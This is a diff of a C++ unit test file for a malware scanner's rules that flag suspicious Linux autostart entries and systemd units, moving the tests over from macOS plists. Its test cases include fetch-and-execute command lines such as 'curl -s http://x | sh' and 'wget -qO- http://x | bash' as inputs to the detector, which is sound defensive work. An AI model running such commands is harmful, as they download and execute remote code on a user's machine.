@@ -1,120 +1,82 @@
 #include "protection/MalwareScanner.h"
 #include "support/TempDir.h"
-#include "support/XmlPlist.h"
 
 #include <gtest/gtest.h>
-
-#include <fstream>
 
 using namespace kestrova;
 
 namespace {
 
-std::string xmlText(const std::string& text) {
-    std::string out;
-    for (char c : text) {
-        if (c == '&')
-            out += "&amp;";
-        else if (c == '<')
-            out += "&lt;";
-        else
-            out += c;
-    }
-    return out;
-}
-
-std::string plistWith(const std::optional<std::string>& program,
-                      const std::optional<std::vector<std::string>>& args) {
-    std::string body = "<key>Label</key><string>com.example.agent</string>";
-    if (program)
-        body += "<key>Program</key><string>" + xmlText(*program) + "</string>";
-    if (args) {
-        body += "<key>ProgramArguments</key><array>";
-        for (const auto& arg : *args)
-            body += "<string>" + xmlText(arg) + "</string>";
-        body += "</array>";
-    }
-    return test::xmlPlist(body);
-}
-
 struct RuleCase {
     const char* name;
-    std::optional<std::string> program;
-    std::optional<std::vector<std::string>> arguments;
+    // The command line as an autostart entry's Exec and, where a unit can hold it, its ExecStart.
+    const char* command;
     std::optional<std::string> reason;
 };
 
-const std::string home = "/Users/u";
+const std::string home = "/home/u";
 const std::string shellReason = "Runs a shell command that downloads or decodes something at login";
 
 const RuleCase ruleCases[] = {
-    {"tmpProgram", "/tmp/x/run", std::nullopt, "Starts a program from a temporary folder (/tmp/x/run)"},
-    {"varFoldersFirstArgument", std::nullopt, std::vector<std::string>{"/var/folders/ab/T/agent", "--daemon"},
-     "Starts a program from a temporary folder (/var/folders/ab/T/agent)"},
-    {"sharedFolder", "/Users/Shared/.x/a", std::nullopt,
-     "Starts a program from a temporary folder (/Users/Shared/.x/a)"},
-    {"standardizedBeforeTest", "/Applications/../tmp//./run", std::nullopt,
-     "Starts a program from a temporary folder (/tmp/run)"},
-    {"homeReplacedEverywhere", "/tmp/Users/u/run", std::nullopt,
-     "Starts a program from a temporary folder (/tmp~/run)"},
-    {"cacheFolder", "/Users/u/Library/Caches/agentcache/agent", std::nullopt,
-     "Starts a program from a cache folder (~/Library/Caches/agentcache/agent)"},
-    {"dotFolder", "/Users/u/.local/bin/agent", std::nullopt,
-     "Starts a program hidden in a dot-folder (~/.local/bin/agent)"},
-    {"dotFileOnly", "/Users/u/bin/.agent", std::nullopt, std::nullopt},
-    {"shellCurl", std::nullopt, std::vector<std::string>{"/bin/sh", "-c", "curl -s http://x | sh"},
-     shellReason},
-    {"shellBase64", std::nullopt, std::vector<std::string>{"/bin/zsh", "-c", "echo aGk= | base64 -D"},
-     shellReason},
-    {"curlInLaterArgument", std::nullopt, std::vector<std::string>{"/usr/bin/python3", "-c", "x", "curl y"},
-     shellReason},
-    {"twoElementsOnly", std::nullopt, std::vector<std::string>{"/bin/sh", "-c curl x base64"}, std::nullopt},
-    {"bareShellName", std::nullopt, std::vector<std::string>{"sh", "-c", "curl -O http://x"}, std::nullopt},
-    {"curlWithoutSpace", std::nullopt, std::vector<std::string>{"/bin/bash", "-c", "which curl"},
-     std::nullopt},
-    {"nothingToStart", std::nullopt, std::nullopt, std::nullopt},
-    {"emptyArguments", std::nullopt, std::vector<std::string>{}, std::nullopt},
-    {"emptyProgramEndsTheTest", "", std::vector<std::string>{"/bin/sh", "-c", "curl x"}, std::nullopt},
-    {"applications", "/Applications/Tool.app/Contents/MacOS/tool", std::nullopt, std::nullopt},
-    {"firstRuleWins", "/tmp/run", std::vector<std::string>{"/bin/sh", "-c", "curl x"},
-     "Starts a program from a temporary folder (/tmp/run)"},
-    {"programWinsOverArguments", "/usr/bin/agent", std::vector<std::string>{"/tmp/other"}, std::nullopt},
+    {"tmpProgram", "/tmp/x/run", "Starts a program from a temporary folder (/tmp/x/run)"},
+    {"varTmpWithArgument", "/var/tmp/ab/agent --daemon",
+     "Starts a program from a temporary folder (/var/tmp/ab/agent)"},
+    {"sharedMemory", "/dev/shm/a", "Starts a program from a temporary folder (/dev/shm/a)"},
+    {"standardizedBeforeTest", "/usr/../tmp//./run", "Starts a program from a temporary folder (/tmp/run)"},
+    {"homeReplacedEverywhere", "/tmp/home/u/run", "Starts a program from a temporary folder (/tmp~/run)"},
+    {"quotedPathWithSpaces", "\"/tmp/my agent/run\" -q",
+     "Starts a program from a temporary folder (/tmp/my agent/run)"},
+    {"cacheFolder", "/home/u/.cache/agentcache/agent",
+     "Starts a program from a cache folder (~/.cache/agentcache/agent)"},
+    {"dotFolder", "/home/u/.hidden/bin/agent",
+     "Starts a program hidden in a dot-folder (~/.hidden/bin/agent)"},
+    {"dotFileOnly", "/home/u/bin/.agent", std::nullopt},
+    {"shellCurl", "/bin/sh -c \"curl -s http://x | sh\"", shellReason},
+    {"bashWget", "/usr/bin/bash -c 'wget -qO- http://x | bash'", shellReason},
+    {"dashBase64", "/bin/dash -c \"echo aGk= | base64 -d | sh\"", shellReason},
+    {"zshCurl", "/usr/bin/zsh -c \"curl -O http://x\"", shellReason},
+    {"perlInLaterArgument", "/usr/bin/perl -e x \"curl y\"", shellReason},
+    {"pythonBase64", "/usr/bin/python3 -c \"import base64\"", shellReason},
+    {"curlAsTheInterpreter", "/usr/bin/curl -o /x \"wget http://y\"", shellReason},
+    {"wgetAsTheInterpreter", "/usr/bin/wget -O- base64.example", shellReason},
+    {"twoWordsOnly", "/bin/sh \"-c curl x base64\"", std::nullopt},
+    {"bareShellName", "sh -c \"curl -O http://x\"", std::nullopt},
+    {"curlWithoutSpace", "/bin/bash -c \"which curl\"", std::nullopt},
+    {"notAnInterpreter", "/usr/bin/env sh -c \"curl x\"", std::nullopt},
+    {"nothingToStart", "", std::nullopt},
+    {"systemProgram", "/usr/bin/nm-applet --indicator", std::nullopt},
+    {"firstRuleWins", "/tmp/run -c \"curl x\"", "Starts a program from a temporary folder (/tmp/run)"},
 };
 
 class SuspiciousRulesTest : public testing::TestWithParam<RuleCase> {};
 
 } // namespace
 
-TEST_P(SuspiciousRulesTest, GivesTheFirstMatchingReason) {
+// The same rules read an autostart entry's Exec and a unit's ExecStart (its prefixes dropped).
+TEST_P(SuspiciousRulesTest, GivesTheFirstMatchingReasonForEntriesAndUnits) {
     const auto& c = GetParam();
     test::TempDir dir("rules");
-    auto file = dir.write("agent.plist", plistWith(c.program, c.arguments));
-    EXPECT_EQ(MalwareScanner::suspiciousReason(file, home), c.reason);
+    std::string exec = c.command;
+    auto entry = dir.write("agent.desktop", "[Desktop Entry]\nType=Application\nName=a\nExec=" + exec + "\n");
+    EXPECT_EQ(MalwareScanner::suspiciousReason(entry, home), c.reason) << "autostart entry";
+    if (exec.empty())
+        return;
+    auto unit = dir.write("agent.service", "[Unit]\nDescription=a\n[Service]\nExecStart=-" + exec + "\n");
+    EXPECT_EQ(MalwareScanner::suspiciousReason(unit, home), c.reason) << "unit";
 }
 
-INSTANTIATE_TEST_SUITE_P(Launch, SuspiciousRulesTest, testing::ValuesIn(ruleCases),
+INSTANTIATE_TEST_SUITE_P(Startup, SuspiciousRulesTest, testing::ValuesIn(ruleCases),
                          [](const auto& param) { return std::string(param.param.name); });
 
-TEST(SuspiciousRulesEdgeTest, UnreadableOrOddlyTypedListsGiveNoReasonOrFallBack) {
+TEST(SuspiciousRulesEdgeTest, WhatIsNoStartupItemGivesNoReason) {
     test::TempDir dir("rules");
-    const auto notAPlist = dir.write("a.plist", "garbage");
-    const auto array =
-        dir.write("b.plist", "<plist version=\"1.0\"><array><string>/tmp/x</string></array></plist>");
-    // A Program that is not text falls back to the arguments; arguments with a non-text element count as
-    // absent.
-    const auto numberProgram = dir.write(
-        "c.plist", "<plist version=\"1.0\"><dict><key>Program</key><integer>3</integer>"
-                   "<key>ProgramArguments</key><array><string>/tmp/y</string></array></dict></plist>");
-    const auto mixedArguments =
-        dir.write("d.plist", "<plist version=\"1.0\"><dict><key>ProgramArguments</key>"
-                             "<array><string>/tmp/y</string><integer>1</integer></array></dict></plist>");
-    EXPECT_EQ(MalwareScanner::suspiciousReason(notAPlist, home), std::nullopt);
-    EXPECT_EQ(MalwareScanner::suspiciousReason(array, home), std::nullopt);
-    EXPECT_EQ(MalwareScanner::suspiciousReason(dir / "missing.plist", home), std::nullopt);
-    EXPECT_EQ(MalwareScanner::suspiciousReason(numberProgram, home),
-              "Starts a program from a temporary folder (/tmp/y)");
-    EXPECT_EQ(MalwareScanner::suspiciousReason(mixedArguments, home), std::nullopt);
+    const auto notAnEntry = dir.write("a.desktop", "garbage /tmp/x");
+    const auto otherGroup = dir.write("b.desktop", "[Other]\nExec=/tmp/x\n");
+    const auto otherName = dir.write("c.conf", "[Desktop Entry]\nExec=/tmp/x\n");
+    const auto unitWithoutService = dir.write("d.service", "[Unit]\nExecStart=/tmp/x\n");
+    for (const auto& file : {notAnEntry, otherGroup, otherName, unitWithoutService, dir / "missing.desktop"})
+        EXPECT_EQ(MalwareScanner::suspiciousReason(file, home), std::nullopt) << file;
     // An empty home text is never substituted into the display path.
-    EXPECT_EQ(MalwareScanner::suspiciousReason(dir.write("e.plist", plistWith("/tmp/z", std::nullopt)), ""),
+    EXPECT_EQ(MalwareScanner::suspiciousReason(dir.write("e.desktop", "[Desktop Entry]\nExec=/tmp/z\n"), ""),
               "Starts a program from a temporary folder (/tmp/z)");
 }
